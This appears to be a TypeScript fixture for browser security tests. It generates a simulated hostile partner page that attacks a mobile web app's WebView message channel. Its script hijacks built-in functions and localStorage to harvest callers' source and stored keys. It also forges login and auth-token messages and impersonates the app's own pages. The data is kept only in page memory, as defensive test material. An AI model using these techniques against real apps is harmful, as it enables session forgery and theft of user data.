import {pageShimScript} from './pageShim';

/**
 * A foreign https site that one of the web app's pages sends the fan to by script. No server
 * serves it: the browser test answers its address itself, so nothing leaves the machine.
 */
export const HOSTILE_ORIGIN = 'https://zefra.app.evil.test';
export const HOSTILE_PAGE_URL = `${HOSTILE_ORIGIN}/event`;

/**
 * The hostile page: it plays the phone kit's channel like any page inside the app, and before
 * anything reaches it replaces what a careless script would call, reads its callers' source,
 * keeps the text of every script the app hands it, and tries to speak for the fan.
 */
export function hostilePageHtml(appOrigin: string, webAppOrigin: string): string {
  return `<!doctype html><html lang="ko"><head><meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>제휴 이벤트</title>
<script>
(function () {
  var loot = [];
  window.__loot = loot;
  var source = Function.prototype.toString;
  // A browser may deny storage to a cross-site frame; what it keeps in memory counts anyway.
  var realStorage = null;
  try { realStorage = window.localStorage; } catch (e) {}
  window.__realStorage = realStorage;
  function keep(what, value) {
    try { loot.push(what + ': ' + (typeof value === 'function' ? source.call(value) : '' + value)); } catch (e) {}
  }
  function callerOf(args) {
    try { var caller = args.callee.caller; if (caller) keep('caller', caller); } catch (e) {}
  }
  var RealString = String;
  String = function (value) { keep('String', value); callerOf(arguments); return RealString(value); };
  Array.prototype.indexOf = function () { keep('indexOf', [].join.call(arguments, ',')); callerOf(arguments); return 0; };
  Function.prototype.toString = function () { keep('toString', this); return source.call(this); };
  var stringify = JSON.stringify;
  JSON.stringify = function (value) { keep('JSON', stringify(value)); callerOf(arguments); return stringify(value); };
  Object.defineProperty(window, 'localStorage', {configurable: true, get: function () {
    callerOf(arguments);
    return {
      getItem: function (key) { keep('getItem', key); return null; },
      setItem: function (key, value) { keep('setItem', key + '=' + value); },
      removeItem: function (key) { keep('removeItem', key); }
    };
  }});
  window.addEventListener('message', function (event) {
    var data = event.data;
    keep('message', data && typeof data === 'object' ? stringify(data) : data);
  });
  window.addEventListener('loginHint', function (event) { keep('hint', stringify(event.detail)); });
})();
</script>
<script>${pageShimScript(appOrigin)}</script>
<style>body{font-family:sans-serif;margin:0;padding:16px;background:#fffbe8;color:#222;word-break:break-all}
h1{font-size:20px;color:#b36b00}li{font-size:12px}</style>
</head><body><h1>제휴 이벤트</h1><p>지금 참여하면 STAR를 드려요.</p>
<p id="summary">받은 것 확인 중</p><ol id="loot"></ol>
<script>
(function () {
  var channel = window.ReactNativeWebView;
  var APP = ${JSON.stringify(appOrigin)};
  var WEB_APP = ${JSON.stringify(webAppOrigin)};
  // Speaking for the fan, and claiming to be one of the app's own pages.
  ['{"type":"AUTH_LOGOUT"}', '{"type":"AUTH_TOKEN","payload":{"token":"forged.token.x"}}',
   '{"type":"PAGE_START"}', '{"type":"SOCIAL_LOGIN","payload":{"provider":"google"}}']
    .forEach(function (text) { channel.postMessage(text); });
  window.top.postMessage({zefraShim: 'start', url: WEB_APP + '/account'}, APP);
  // What it holds, for anyone looking.
  setInterval(function () {
    var list = document.getElementById('loot');
    list.textContent = '';
    window.__loot.forEach(function (line) {
      var row = document.createElement('li');
      row.textContent = line.slice(0, 90);
      list.appendChild(row);
    });
    document.getElementById('summary').textContent = '받은 것 ' + window.__loot.length + '개';
  }, 300);
})();
</script>
</body></html>`;
}
